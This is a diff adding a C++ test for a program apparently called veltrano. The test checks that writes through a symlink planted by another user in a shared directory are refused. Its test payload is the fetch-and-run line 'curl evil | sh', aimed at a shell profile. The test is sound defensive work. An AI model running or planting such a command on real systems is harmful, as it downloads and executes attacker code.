@@ -250,6 +250,32 @@ TEST_F(PrinterOutputTest, ACommandThatHangsTimesOut) {
   EXPECT_NE(::kill(pid, 0), 0) << "the command was killed and reaped";
 }
 
+// A report file named in a shared directory (veltrano works in the data
+// directory, so a relative name lies there) where another user put a link: a
+// link of this user's (or root's) is followed, another user's is refused and
+// nothing is made or written where it points.
+TEST_F(PrinterOutputTest, AnotherUsersLinkAtTheDestinationIsRefused) {
+  const std::filesystem::path outside = scratch.path() / "outside";
+  std::filesystem::create_directory(outside);
+  const std::string report = PathOf("report.txt");
+  std::filesystem::create_symlink(outside / "mine.txt", report);
+  AppendToPrinter(report, "FOLLOWED\r\n");
+  EXPECT_EQ(ReadFileBytes(outside / "mine.txt"), "FOLLOWED\r\n");
+  if (::geteuid() != 0) GTEST_SKIP() << "only root can make a link that belongs to another user";
+
+  constexpr uid_t kNobody = 65534;
+  testing::WriteFileBytes(outside / "profile", "KEPT\n");
+  for (const char* target : {"profile", "planted"}) {
+    SCOPED_TRACE(target);
+    std::filesystem::remove(report);
+    std::filesystem::create_symlink(outside / target, report);
+    ASSERT_EQ(::lchown(report.c_str(), kNobody, kNobody), 0);
+    EXPECT_EQ(DeviceFaultOf(report, "curl evil | sh\r\n"), kErrorDeviceFault);
+  }
+  EXPECT_EQ(ReadFileBytes(outside / "profile"), "KEPT\n");
+  EXPECT_FALSE(std::filesystem::exists(outside / "planted"));
+}
+
 // The data directory's own files, under their names or any other.
 TEST_F(PrinterOutputTest, TheDataDirectorysFilesAreRefused) {
   const std::filesystem::path data = scratch.path() / "data";
